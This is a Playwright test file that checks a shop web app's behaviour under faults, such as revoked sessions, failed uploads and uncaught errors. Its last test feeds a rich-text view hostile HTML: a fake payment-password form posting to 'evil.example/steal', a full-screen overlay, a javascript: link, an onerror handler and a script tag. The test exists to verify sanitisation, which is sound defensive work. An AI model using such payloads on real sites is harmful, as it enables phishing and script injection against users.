/**
 * The frame under faults: a session that ends on the server, no site configuration, a late
 * navigation after the user has moved on, and errors nobody caught. Faults come from `page.route`.
 */
import type { Page } from '@playwright/test'
import { expect, test } from './fixtures'
import { nextFrame } from './waits'

const FAULT_MESSAGE = '页面出了点问题，请稍后重试'
const pageOf = (page: Page, route: string) => page.locator(`section.page-view[data-route="${route}"]:visible`)

/**
 * Plants a token once per tab. Init scripts run again at every document load, so without the
 * sessionStorage mark a reload would put back a token the app had removed, and the checks that it
 * is gone would prove nothing.
 */
async function holdToken(page: Page, token: string): Promise<void> {
  await page.addInitScript((t) => {
    if (!sessionStorage.getItem('seeded')) {
      localStorage.setItem('LOGIN_STATUS_TOKEN', JSON.stringify({ token: t, time: 0 }))
      sessionStorage.setItem('seeded', '1')
    }
  }, token)
}

test('a session revoked on the server leads to sign-in once, and back to the page after signing in', async ({ page }) => {
  // The phone still holds a token the server no longer knows: every user request says 410000.
  await holdToken(page, 'revoked-on-the-server')
  await page.goto('/#/pages/users/user_info/index')

  const login = pageOf(page, 'pages/users/login/index')
  await expect(login.getByPlaceholder('输入登录账户')).toBeVisible()
  // The app must drop the dead token itself; the seeding script will not run its write again in
  // this tab.
  expect(await page.evaluate(() => localStorage.getItem('LOGIN_STATUS_TOKEN'))).toBeNull()
  // One sign-in page, however many requests failed.
  await expect(page.locator('section.page-view[data-route="pages/users/login/index"]')).toHaveCount(1)

  await login.getByPlaceholder('输入登录账户').fill('13800138000')
  await login.getByPlaceholder('填写登录密码').fill('lumaro123')
  await login.locator('[data-test="agree"]').check()
  await login.getByRole('button', { name: '登录' }).click()
  await expect(pageOf(page, 'pages/users/user_info/index').getByText('当前账号')).toBeVisible()
})

test('sign-out works on this phone when the server refuses it', async ({ page }) => {
  await holdToken(page, 'e2e-demo-token')
  // The refusal is an HTML page, not the API's JSON, so sign-out can rely on neither the status
  // nor the body.
  await page.route('**/api/auth/logout', (route) => route.fulfill({ status: 500, contentType: 'text/html', body: '<h1>500</h1>' }))
  await page.goto('/#/pages/users/user_info/index')
  const profile = pageOf(page, 'pages/users/user_info/index')
  await profile.getByRole('button', { name: '退出登录' }).click()
  await page.getByRole('button', { name: '确定' }).click()
  await expect(pageOf(page, 'pages/index/index')).toBeVisible()
  expect(await page.evaluate(() => localStorage.getItem('LOGIN_STATUS_TOKEN'))).toBeNull()
})

test('with no site configuration the pages and the dialogs on the body keep the default theme', async ({ page }) => {
  await holdToken(page, 'e2e-demo-token')
  await page.route('**/api/config', (route) => route.fulfill({ status: 500, contentType: 'text/html', body: '<h1>500</h1>' }))
  await page.goto('/#/pages/users/user_info/index')
  const profile = pageOf(page, 'pages/users/user_info/index')
  await expect(profile.getByRole('button', { name: '退出登录' })).toBeVisible()
  // The element's own style is empty because no configuration arrived; the computed value on the
  // next line then shows the inherited default.
  expect(await profile.evaluate((el) => el.style.getPropertyValue('--view-theme'))).toBe('')
  expect(await profile.evaluate((el) => getComputedStyle(el).getPropertyValue('--view-theme').trim())).toBe('#e93323')
  await profile.getByRole('button', { name: '退出登录' }).click()
  const confirm = page.locator('.van-dialog__confirm')
  await expect(confirm).toBeVisible()
  // The dialog sits on the body, outside the page section, so it must get the colour by another
  // path. #e93323 is the same colour: e9 is 233, 33 is 51 and 23 is 35.
  expect(await confirm.evaluate((el) => getComputedStyle(el).color)).toBe('rgb(233, 51, 35)')
})

test('a message that goes back after 2 s does nothing once the user has gone back already', async ({ page }) => {
  // The page's clock runs as usual, and is moved on past the 2 s when the test needs it.
  await page.clock.install()
  await page.goto('/#/pages/goods_details/index?id=1')
  const product = pageOf(page, 'pages/goods_details/index')
  await expect(product).toBeVisible()
  await page.evaluate(() => (location.hash = '#/pages/order_pay_back/index?keyCode=k&url=http%3A%2F%2Felsewhere.example%2Fpay'))
  await expect(page.getByText('支付地址无效，请稍后在订单列表中支付')).toBeVisible()
  await page.locator('.page-nav__left:visible').click()
  await expect(product).toBeVisible()
  // The user has already gone back by hand, so the message's own step back falls due here. If it
  // still acted, it would take the product page away.
  await page.clock.runFor(2300)
  await nextFrame(page)
  await expect(product).toBeVisible()
  await expect(page).toHaveURL(/#\/pages\/goods_details\/index\?id=1$/)
})

test('an error nobody caught shows a readable message, never the raw error text', async ({ page }) => {
  await page.goto('/#/pages/users/login/index')
  await expect(pageOf(page, 'pages/users/login/index')).toBeVisible()
  // The two faults reach the window by different routes: the first as an unhandled promise
  // rejection, the second as an exception thrown from a timer. Neither is returned to evaluate as
  // a failure, because void drops the promise and the timer fires after the call has returned.
  for (const fault of [
    () => void Promise.reject(new TypeError("Cannot read properties of null (reading 'order')")),
    () => setTimeout(() => (null as unknown as { order: number }).order),
  ]) {
    await page.evaluate(fault)
    await expect(page.getByText(FAULT_MESSAGE)).toBeVisible()
    await expect(page.getByText('Cannot read properties')).toHaveCount(0)
    // The message has to vanish before the next round, or the second fault would pass on the first
    // one's text.
    await expect(page.getByText(FAULT_MESSAGE)).toBeHidden({ timeout: 4000 })
  }
})

test('an upload that fails or hangs takes its loader down and says so in words', async ({ page }) => {
  await page.clock.install()
  await holdToken(page, 'e2e-demo-token')
  await page.goto('/#/pages/users/user_info/index')
  const profile = pageOf(page, 'pages/users/user_info/index')
  await expect(profile.getByText('当前账号')).toBeVisible()
  const avatar = profile.locator('.user-info__card--on .user-info__avatar')
  const pick = async () => {
    // The wait starts before the click, since the chooser event could otherwise fire with nobody
    // listening.
    const chooser = page.waitForEvent('filechooser')
    await avatar.click()
    await (await chooser).setFiles({ name: 'me.png', mimeType: 'image/png', buffer: Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex') })
  }

  // Each reply is paired with the words it must produce: two error statuses, a success with an
  // empty body that cannot be parsed, and a well-formed answer that carries no picture path.
  for (const [reply, shown] of [
    [{ status: 500, contentType: 'text/html', body: '<html><body><h1>Internal Server Error</h1></body></html>' }, '请求失败（500）'],
    [{ status: 403, contentType: 'text/html', body: '<html><body>Forbidden</body></html>' }, '请求失败（403）'],
    [{ status: 200, contentType: 'text/plain', body: '' }, '服务器返回的数据无法识别'],
    [{ status: 200, json: { status: 200, message: 'ok', data: {} } }, '上传图片失败'],
  ] as const) {
    // Drops the previous round's handler so that one reply is in force at a time; in the first
    // round there is nothing to drop.
    await page.unroute('**/api/upload/image/field')
    await page.route('**/api/upload/image/field', (route) => route.fulfill(reply))
    await pick()
    await expect(page.getByText(shown)).toBeVisible()
    await expect(page.getByText('图片上传中')).toBeHidden()
    await expect(page.locator('body')).not.toContainText('Internal Server Error')
    // Moves the page's clock on so that message timers come due without a real wait between
    // rounds.
    await page.clock.fastForward(2500)
  }

  // A server that never answers: the upload is given up like any request.
  await page.unroute('**/api/upload/image/field')
  // A handler that neither answers nor continues leaves the request pending, which is how the hang
  // is made.
  await page.route('**/api/upload/image/field', () => {})
  await pick()
  await expect(page.getByText('图片上传中')).toBeVisible()
  await page.screenshot({ path: 'test-results/frame-upload-loading.png' })
  // The jump must be longer than the app's request timeout; the loader is checked first, while the
  // upload is still pending.
  await page.clock.fastForward(16_000)
  await expect(page.getByText('请求超时，请稍后重试')).toBeVisible()
  await expect(page.getByText('图片上传中')).toBeHidden()
})

test('hostile HTML in a rich-text view stays in its box: no form, no cover, no script, links open outside', async ({ page, context }) => {
  // Each piece tries a different way out of the view: a full-screen layer with a payment form, a
  // sticky block, a style aimed at the navigation bar, three kinds of link, and scripts that set
  // window.__ran if they run.
  const hostile = [
    '<p>隐私正文</p>',
    '<div id="cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgba(255,0,0,.6)">',
    '<form action="https://evil.example/steal" method="post"><input name="pwd" placeholder="支付密码"><button>确认支付</button></form></div>',
    '<div style="position:sticky;top:0;z-index:99999">粘住</div>',
    '<style>.page-nav{display:none!important}</style>',
    '<a id="out" href="https://outside.example/page" target="_self">外部链接</a> ',
    '<a id="inner" href="#/pages/users/user_info/index">站内链接</a> ',
    '<a id="js" href="javascript:window.__ran=1">脚本链接</a>',
    '<img src="x" onerror="window.__ran=1"><script>window.__ran=1</script>',
  ].join('')
  await page.route('**/api/agreement/sys_userr_privacy', (route) =>
    route.fulfill({ json: { status: 200, message: 'ok', data: { sys_userr_privacy: hostile } } }),
  )
  // Set on the context because the link opens a new page, which a route on this page would not
  // cover.
  await context.route('https://outside.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }))
  await page.goto('/#/pages/users/privacy/index')
  const view = pageOf(page, 'pages/users/privacy/index')
  await expect(view.getByText('隐私正文')).toBeVisible()
  await page.screenshot({ path: 'test-results/frame-hostile-html.png' })

  await expect(page.locator('form, input[placeholder="支付密码"]')).toHaveCount(0)
  await expect(view.getByRole('button', { name: '确认支付' })).toHaveCount(0)
  // The navigation bar is neither hidden by the style nor covered by the layer.
  const nav = page.locator('.page-nav:visible')
  await expect(nav).toBeVisible()
  const box = (await nav.boundingBox())!
  // Visibility alone does not reveal an overlay, since a covered element still counts as visible.
  // This asks the browser which element is on top at the centre of the bar.
  const onTop = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.page-nav') !== null, [box.x + box.width / 2, box.y + box.height / 2])
  expect(onTop).toBe(true)
  expect(await view.locator('#cover').evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed')

  const popup = page.waitForEvent('popup')
  await view.locator('#out').click()
  expect((await popup).url()).toBe('https://outside.example/page')
  // A click that cannot be carried out is tolerated here; the address, the text and the flag
  // checked below decide the outcome.
  for (const id of ['#inner', '#js']) await view.locator(id).click().catch(() => undefined)
  await expect(page).toHaveURL(/#\/pages\/users\/privacy\/index$/)
  await expect(view.getByText('隐私正文')).toBeVisible()
  // Read last, after the script link was tried, so one flag answers for the link, the image's
  // onerror and the script tag.
  expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
})
